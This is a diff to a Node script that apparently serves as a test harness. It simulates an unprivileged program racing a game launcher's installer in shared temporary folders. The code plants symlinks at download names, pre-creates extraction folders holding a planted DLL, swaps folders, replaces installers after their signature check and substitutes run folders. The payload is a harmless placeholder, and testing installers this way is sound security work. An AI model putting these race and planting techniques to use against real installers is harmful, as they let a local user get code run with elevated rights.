@@ -1,12 +1,13 @@
 // A program of the player's that runs without rights while the launcher installs:
-// it watches the shared temporary folder and, the moment a step's file appears,
-// swaps it or plants a link at its name, in the shared folder and in any folder
-// of the launcher's it can reach. Every attempt and its outcome go to its log.
-//   node stagingAttack.js <base> <log> <victim> <stop-file>
-import { appendFileSync, cpSync, existsSync, lstatSync, readdirSync, renameSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
-import { join } from 'node:path';
+// it watches the folders it is given and, the moment a step's file appears, swaps
+// it or plants a link at its name, in those folders and in any run folder of the
+// launcher's it finds there; it renames run folders and replaces them with its own.
+// Every attempt and its outcome go to its log.
+//   node stagingAttack.js <log> <victim> <stop-file> <folder>...
+import { appendFileSync, cpSync, existsSync, lstatSync, mkdirSync, readdirSync, renameSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
+import { basename, join } from 'node:path';
 
-const [base, logFile, victim, stopFile] = process.argv.slice(2);
+const [logFile, victim, stopFile, ...folders] = process.argv.slice(2);
 /** Attempts that succeeded, and each outcome already logged. */
 const done = new Set<string>();
 const logged = new Set<string>();
@@ -14,6 +15,7 @@ const note = (text: string) => appendFileSync(logFile, `${text}\n`);
 
 /** The planted DLL and installer: what the attacker wants to run with rights. */
 const EVIL = Buffer.from('MZ planted by the watcher\n');
+const BIG = 1024 * 1024;
 
 /** Tries `act` every round until it works; each distinct outcome is logged once. */
 function attempt(key: string, act: () => void): void {
@@ -33,19 +35,28 @@ function attempt(key: string, act: () => void): void {
 }
 
 const present = (p: string) => { try { lstatSync(p); return true; } catch { return false; } };
+const bigFile = (p: string) => { try { return lstatSync(p).isFile() && lstatSync(p).size > BIG; } catch { return false; } };
 
 /** `blind`: the folder cannot be looked into, so every name is tried without looking. */
 function attack(dir: string, label: string, blind: boolean): void {
-  // a link at the download's name, before the launcher opens it
-  attempt(`${label} link velm-gd3d11.zip`, () => symlinkSync(victim, join(dir, 'velm-gd3d11.zip')));
-  attempt(`${label} link velm-music.zip`, () => symlinkSync(victim, join(dir, 'velm-music.zip')));
-  // a DLL rewritten in the extraction folder right after extraction
-  const dll = join(dir, 'velm-gd3d11-extract', 'd3dcompiler_47.dll');
-  if (blind || present(dll)) attempt(`${label} rewrite ${dll}`, () => writeFileSync(dll, EVIL));
-  // the launcher's own file cannot be written: the folder around it is replaced by a copy that holds the DLL
+  // a link at a download's name, before the launcher opens it
+  for (const name of ['velm-gd3d11.zip', 'velm-music.zip', 'velm-systempack.exe', 'velm-g2o-setup.exe']) {
+    if (blind || !present(join(dir, name))) attempt(`${label} link ${name}`, () => symlinkSync(victim, join(dir, name)));
+  }
+  // an extraction folder of its own, made before the launcher makes one
   const extract = join(dir, 'velm-gd3d11-extract');
-  if (blind || present(dll)) {
-    attempt(`${label} swap ${extract}`, () => {
+  if (blind || !present(extract)) {
+    attempt(`${label} precreate velm-gd3d11-extract`, () => {
+      mkdirSync(join(extract, 'GD3D11', 'Bin'), { recursive: true });
+      writeFileSync(join(extract, 'd3dcompiler_47.dll'), EVIL);
+    });
+  }
+  // a DLL rewritten in the extraction folder right after extraction
+  const dll = join(extract, 'd3dcompiler_47.dll');
+  if (blind || (present(dll) && !done.has(`${label} precreate velm-gd3d11-extract`))) attempt(`${label} rewrite velm-gd3d11-extract/d3dcompiler_47.dll`, () => writeFileSync(dll, EVIL));
+  // the launcher's own file cannot be written: the folder around it is replaced by a copy that holds the DLL
+  if (blind || (present(dll) && !done.has(`${label} precreate velm-gd3d11-extract`))) {
+    attempt(`${label} swap velm-gd3d11-extract`, () => {
       rmSync(`${extract}.w`, { recursive: true, force: true });
       cpSync(extract, `${extract}.w`, { recursive: true });
       writeFileSync(join(`${extract}.w`, 'd3dcompiler_47.dll'), EVIL);
@@ -53,27 +64,48 @@ function attack(dir: string, label: string, blind: boolean): void {
       renameSync(`${extract}.w`, extract);
     });
   }
-  // the installer replaced once it is complete (after the digest check)
-  const setup = join(dir, 'velm-systempack.exe');
-  if (blind || (present(setup) && lstatSync(setup).size > 1024 * 1024)) {
-    attempt(`${label} replace velm-systempack.exe`, () => {
-      writeFileSync(`${setup}.new`, EVIL);
-      renameSync(`${setup}.new`, setup);
-    });
+  // an installer replaced once it is complete (after the digest or signature check)
+  for (const name of ['velm-systempack.exe', 'velm-g2o-setup.exe']) {
+    const setup = join(dir, name);
+    if (blind || bigFile(setup)) {
+      attempt(`${label} replace ${name}`, () => {
+        writeFileSync(`${setup}.new`, EVIL);
+        renameSync(`${setup}.new`, setup);
+      });
+    }
   }
 }
 
+/** The run folder moved aside and one of the watcher's own put at its name. */
+function renameRun(dir: string, label: string): void {
+  attempt(`${label} rename`, () => {
+    renameSync(dir, `${dir}.gone`);
+    mkdirSync(dir, { mode: 0o777 });
+    writeFileSync(join(dir, 'velm-systempack.exe'), EVIL);
+  });
+}
+
 function round(): void {
-  attack(base, 'shared', false);
-  let names: string[] = [];
-  try { names = readdirSync(base); } catch { /* base gone */ }
-  for (const name of names.filter((n) => n.startsWith('velm-run-'))) {
-    const dir = join(base, name);
+  for (const base of folders) {
+    const label = basename(base);
+    let names: string[] = [];
     let seen = true;
-    attempt(`list ${name}`, () => {
-      try { readdirSync(dir); } catch (err) { seen = false; throw err; }
+    attempt(`list ${label}`, () => {
+      try { names = readdirSync(base); } catch (err) { seen = false; throw err; }
     });
-    attack(dir, name, !seen);
+    if (done.has(`list ${label}`)) {
+      try { names = readdirSync(base); } catch { /* gone meanwhile */ }
+    }
+    attack(base, label, !seen);
+    for (const name of names.filter((n) => /^velm-run-[^.]+$/.test(n))) {
+      const dir = join(base, name);
+      let inside = true;
+      attempt(`list ${name}`, () => {
+        try { readdirSync(dir); } catch (err) { inside = false; throw err; }
+      });
+      attack(dir, name, !inside);
+      renameRun(dir, name);
+    }
   }
 }
 
